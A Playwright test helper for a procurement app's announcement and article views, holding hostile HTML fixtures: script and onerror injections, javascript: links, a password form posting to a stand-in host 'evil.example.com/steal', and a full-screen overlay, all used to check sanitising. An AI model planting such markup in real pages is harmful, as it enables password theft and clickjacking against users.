import type { APIRequestContext, Page } from '@playwright/test';
import { visiblePage } from './app';
import { gatewayCall, setFault } from './gateway';
import { preset } from './session';

// Server HTML that tries to run, track or cover the app. The demo content of the stand-in
// gateway stays clean; tests send these bodies through a fault (code 0 with this info), so
// that only the test's own device ever sees them.

/** An announcement body with a script, an onerror handler and a javascript: link. */
export const HOSTILE_ANNOUNCEMENT_HTML =
  '<p>系统维护期间部分功能暂停使用。</p><script>window.__announceScriptRan = true;</script>' +
  '<img src="x-not-found.png" onerror="window.__announceOnerrorRan = true"><p>给您带来的不便敬请谅解。</p>' +
  '<p><a href="javascript:alert(1)">查看维护进度</a></p>';

/**
 * An article with formatting the app must keep and markup it must drop: a script, an event
 * attribute, a javascript: link, a form and a fixed overlay.
 */
export const HOSTILE_ARTICLE_HTML = `<h2 style="color:#FF8000">关于联采通</h2>
<p>联采通是面向<strong>汽配门店</strong>与<em>维修企业</em>的一站式采购平台。</p>
<p><img src="/static/images/login/demo_shop_front.svg" alt="门店" width="320" onerror="window.__articleHacked=true"></p>
<script>window.__articleHacked = true;</script>
<p><a href="javascript:window.__articleHacked=true">领取优惠</a></p>
<form action="https://evil.example.com/steal"><input name="pwd" placeholder="请输入密码"></form>
<div style="position:fixed;top:0;left:0;right:0;bottom:0;background:rgba(0,0,0,.01)">遮罩</div>`;

/**
 * Starts the app as a returning guest and opens the first announcement from the first page's
 * "more", the announcement's body replaced by `html` for this device alone.
 */
export async function openAnnouncementWithBody(
  page: Page,
  request: APIRequestContext,
  deviceId: string,
  html: string,
): Promise<void> {
  const list = await gatewayCall(
    request,
    '/gatecall/wholesalepc/pfAnnouncement/queryAnnouncementByPage',
    { pageIndex: 1, pageSize: 5 },
    { device: deviceId },
  );
  const row = (list.info as { resultData: Record<string, unknown>[] }).resultData[0];
  await setFault(request, deviceId, {
    path: '/gatecall/wholesalepc/pfAnnouncementFacade/queryAnnouncementDetail',
    kind: 'code',
    code: 0,
    info: { ...row, announcementHtml: html },
  });
  await preset(page, { keyGuide: 'false', keyAuthorization: 'false' });
  await page.goto('/');
  await page.getByTestId('announce-more').click();
  await visiblePage(page).getByTestId('announce-row').first().click();
}
